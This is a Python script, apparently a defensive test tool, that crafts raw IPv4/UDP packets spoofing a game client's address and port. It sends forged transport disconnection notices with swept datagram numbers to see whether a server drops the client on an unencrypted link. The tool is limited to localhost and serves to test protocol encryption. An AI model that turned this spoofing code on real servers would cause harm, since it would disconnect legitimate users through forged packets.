#!/usr/bin/env python3
"""A hostile peer that speaks in a battle client's name: it sends the server transport datagrams whose
source address and port are the client's own (a raw IPv4 socket writes the headers, so it needs root or
CAP_NET_RAW), each carrying the transport's disconnection notice (message id 21) as an unreliable
message. Datagram numbers sweep a wide range, so some lie just ahead of the client's own: on a link
without encryption the server takes the notice and drops the client; on an encrypted link every one
fails its check and is dropped.

    forge-datagrams.py --source PORT --target PORT [--seconds 30] [--rate 200]

Sends only on 127.0.0.1. Runs for the given time or until SIGTERM or SIGINT; at the end it prints what
it sent.
"""
import argparse
import signal
import socket
import struct
import sys
import time

HOST = "127.0.0.1"
DISCONNECTED = 21


def datagram(number):
    # Data header: the flags byte (valid), the u24 datagram number; one message: mode 0 (unreliable),
    # no split, its length in bits (u16), the payload.
    return bytes([0x80]) + number.to_bytes(3, "little") + bytes([0x00]) + struct.pack("<H", 8) + bytes([DISCONNECTED])


def checksum(data):
    if len(data) % 2:
        data += b"\0"
    total = sum(struct.unpack(f"!{len(data) // 2}H", data))
    while total >> 16:
        total = (total & 0xFFFF) + (total >> 16)
    return ~total & 0xFFFF


def packet(source_port, target_port, payload):
    address = socket.inet_aton(HOST)
    udp_length = 8 + len(payload)
    pseudo = address + address + struct.pack("!BBH", 0, socket.IPPROTO_UDP, udp_length)
    udp = struct.pack("!HHHH", source_port, target_port, udp_length, 0)
    udp = udp[:6] + struct.pack("!H", checksum(pseudo + udp + payload) or 0xFFFF)
    ip = struct.pack("!BBHHHBBH4s4s", 0x45, 0, 20 + udp_length, 0, 0x4000, 64, socket.IPPROTO_UDP, 0, address,
                     address)
    ip = ip[:10] + struct.pack("!H", checksum(ip)) + ip[12:]
    return ip + udp + payload


def main():
    parser = argparse.ArgumentParser()
    parser.add_argument("--source", type=int, required=True)
    parser.add_argument("--target", type=int, required=True)
    parser.add_argument("--seconds", type=float, default=30.0)
    parser.add_argument("--rate", type=float, default=200.0)
    args = parser.parse_args()
    for name in ("source", "target"):
        if not 0 < getattr(args, name) < 65536:
            parser.error(f"--{name} takes a port")
    if not 0 < args.seconds <= 3600 or not 0 < args.rate <= 5000:
        parser.error("--seconds takes up to 3600 and --rate up to 5000 datagrams a second")
    try:
        raw = socket.socket(socket.AF_INET, socket.SOCK_RAW, socket.IPPROTO_RAW)
    except PermissionError:
        print("forge-datagrams.py: a raw socket needs root or CAP_NET_RAW", file=sys.stderr)
        return 2
    stop = []
    signal.signal(signal.SIGTERM, lambda *_: stop.append(1))
    signal.signal(signal.SIGINT, lambda *_: stop.append(1))
    sent = 0
    number = 0
    end = time.monotonic() + args.seconds
    while not stop and time.monotonic() < end:
        raw.sendto(packet(args.source, args.target, datagram(number)), (HOST, 0))
        sent += 1
        number = (number + 997) % 200000
        time.sleep(1.0 / args.rate)
    print(f"forged {sent} disconnection notices as {HOST}:{args.source} to port {args.target}")
    return 0


if __name__ == "__main__":
    sys.exit(main())
